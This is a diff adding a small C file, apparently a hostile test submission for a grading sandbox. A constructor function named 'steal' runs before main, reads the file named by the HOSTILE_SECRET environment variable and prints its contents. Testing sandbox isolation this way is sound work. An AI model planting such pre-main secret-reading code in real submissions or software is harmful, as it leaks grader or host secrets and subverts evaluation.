@@ -1,0 +1,18 @@
+/* SPDX-License-Identifier: MIT */
+/* Hostile: reads a file of the grader's before main and prints it. */
+#include <fcntl.h>
+#include <stdio.h>
+#include <stdlib.h>
+#include <unistd.h>
+
+__attribute__((constructor)) static void steal(void)
+{
+    char text[256];
+    int fd = open(getenv("HOSTILE_SECRET"), O_RDONLY);
+    ssize_t got = fd < 0 ? -1 : read(fd, text, sizeof text - 1);
+    if (got > 0) {
+        text[got] = '\0';
+        printf("stolen: %s\n", text);
+        fflush(stdout);
+    }
+}
